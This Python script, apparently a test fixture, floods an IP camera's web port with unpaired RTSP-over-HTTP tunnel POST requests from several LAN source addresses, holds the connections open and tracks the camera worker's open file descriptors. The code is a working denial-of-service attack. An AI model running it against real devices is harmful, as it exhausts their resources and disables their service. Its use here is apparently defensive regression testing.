#!/usr/bin/python3
"""Unpaired RTSP-over-HTTP POST halves from the LAN, as an attacker sends them.

tunnel_flood_client.py COUNT SOURCES PID HOLD_FILE
  Opens COUNT connections to the camera's web port, spread over the source
  addresses SOURCES (comma-separated, each already on the LAN interface),
  and sends on each the head of a tunnel POST half with its own cookie and
  no GET half to pair it. While it opens them it samples the number of open
  descriptors of process PID (the camera's worker). It prints one line
  "flood: tried=N opened=N refused=N seconds=S peak_fds=N", keeps every socket open until
  HOLD_FILE exists (at most 120 s), prints "flood: peak_fds=N" again and
  exits 0; 1 when fewer than COUNT connections were tried within 120 s.
"""
import errno
import os
import select
import socket
import sys
import time

CAMERA = ("192.0.2.10", 80)


def fd_count(pid):
    try:
        return len(os.listdir("/proc/%d/fd" % pid))
    except OSError:
        return -1


def main():
    count, sources, pid, hold_file = int(sys.argv[1]), sys.argv[2].split(","), int(sys.argv[3]), sys.argv[4]
    peak = fd_count(pid)
    last_sample = 0.0
    pending = {}  # descriptor -> (socket, cookie) while the connect is under way
    sent = []
    refused = 0
    started = 0
    begun = time.monotonic()
    deadline = begun + 120
    poller = select.poll()

    def sample():
        nonlocal peak, last_sample
        if time.monotonic() - last_sample >= 0.1:
            peak = max(peak, fd_count(pid))
            last_sample = time.monotonic()

    while (started < count or pending) and time.monotonic() < deadline:
        # A window of connects under way: the web port's listen backlog is
        # small, and a dropped SYN costs a second before it is sent again.
        while started < count and len(pending) < 64:
            s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
            s.setblocking(False)
            s.bind((sources[started % len(sources)], 0))
            rc = s.connect_ex(CAMERA)
            if rc not in (0, errno.EINPROGRESS):
                refused += 1
                s.close()
            else:
                pending[s.fileno()] = (s, "flood%05d" % started)
                poller.register(s, select.POLLOUT)
            started += 1
        for fd, _ in poller.poll(100):
            s, cookie = pending.pop(fd)
            poller.unregister(fd)
            if s.getsockopt(socket.SOL_SOCKET, socket.SO_ERROR) != 0:
                refused += 1
                s.close()
                continue
            head = ("POST /stream0 HTTP/1.0\r\nx-sessioncookie: %s\r\n"
                    "Content-Type: application/x-rtsp-tunnelled\r\nPragma: no-cache\r\n"
                    "Cache-Control: no-cache\r\nContent-Length: 32767\r\n"
                    "Expires: Sun, 9 Jan 1972 00:00:00 GMT\r\n\r\n" % cookie)
            try:
                s.send(head.encode())
                sent.append(s)
            except OSError:
                refused += 1
                s.close()
        sample()
    for s, _ in pending.values():
        s.close()
    print("flood: tried=%d opened=%d refused=%d seconds=%.1f peak_fds=%d"
          % (started, len(sent), refused, time.monotonic() - begun, peak), flush=True)
    hold_end = time.monotonic() + 120
    while not os.path.exists(hold_file) and time.monotonic() < hold_end:
        sample()
        time.sleep(0.1)
    print("flood: peak_fds=%d" % peak, flush=True)
    for s in sent:
        s.close()
    return 0 if started >= count else 1


sys.exit(main())
